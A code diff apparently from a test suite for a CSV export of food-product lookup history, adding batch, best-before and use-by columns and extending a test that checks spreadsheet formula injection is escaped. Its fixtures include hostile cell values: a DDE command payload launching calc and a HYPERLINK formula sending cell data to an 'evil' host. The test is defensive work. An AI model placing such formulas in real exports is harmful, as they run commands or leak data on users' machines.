@@ -64,6 +64,9 @@ describe('historyCsv', () => {
     traces: [Allergens.gluten, Allergens.soybeans],
     firstLookedUp: first,
     lastLookedUp: first + 60_000,
+    batch: 'L 2612, B',
+    bestBefore: '2026-12-31',
+    expiry: '2026-12-24',
   });
   const old = aProduct('0123');
 
@@ -82,6 +85,9 @@ describe('historyCsv', () => {
         'Traces',
         'First looked up',
         'Last looked up',
+        'Batch',
+        'Best before',
+        'Use by',
       ],
       [
         '8480000202109',
@@ -96,9 +102,12 @@ describe('historyCsv', () => {
         'Gluten, Soybeans',
         '2024-01-02T08:30:00.000Z',
         '2024-01-02T08:31:00.000Z',
+        'L 2612, B',
+        '2026-12-31',
+        '2026-12-24',
       ],
       // Unknown grades and dates are empty fields; a leading zero is kept as text.
-      ['0123', 'Product 0123', '', '', '', '', '', '', '', '', ''],
+      ['0123', 'Product 0123', '', '', '', '', '', '', '', '', '', '', '', ''],
     ]);
   });
 
@@ -114,12 +123,18 @@ describe('historyCsv', () => {
       brand: "+cmd|' /C calc'!A0",
       quantity: '\u202e@SUM(1+1)',
     });
-    const tabbed = aProduct('4000000000006', { name: '\tNutella\u0007', brand: '\r-Ferrero' });
+    const tabbed = aProduct('4000000000006', {
+      name: '\tNutella\u0007',
+      brand: '\r-Ferrero',
+      batch: '=2+5',
+      bestBefore: '=NOW()',
+    });
     const [, ...rows] = parseCsv(historyCsv([hostile, tabbed], texts));
     expect(rows.map((row) => row.slice(0, 4))).toEqual([
       ['12', `'=HYPERLINK("http://evil/?"&A1,"Click")`, "'+cmd|' /C calc'!A0", "'@SUM(1+1)"],
       ['4000000000006', 'Nutella', "'-Ferrero", ''],
     ]);
+    expect(rows[1].slice(11)).toEqual(["'=2+5", '', '']);
     for (const cell of rows.flat()) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
   });
 
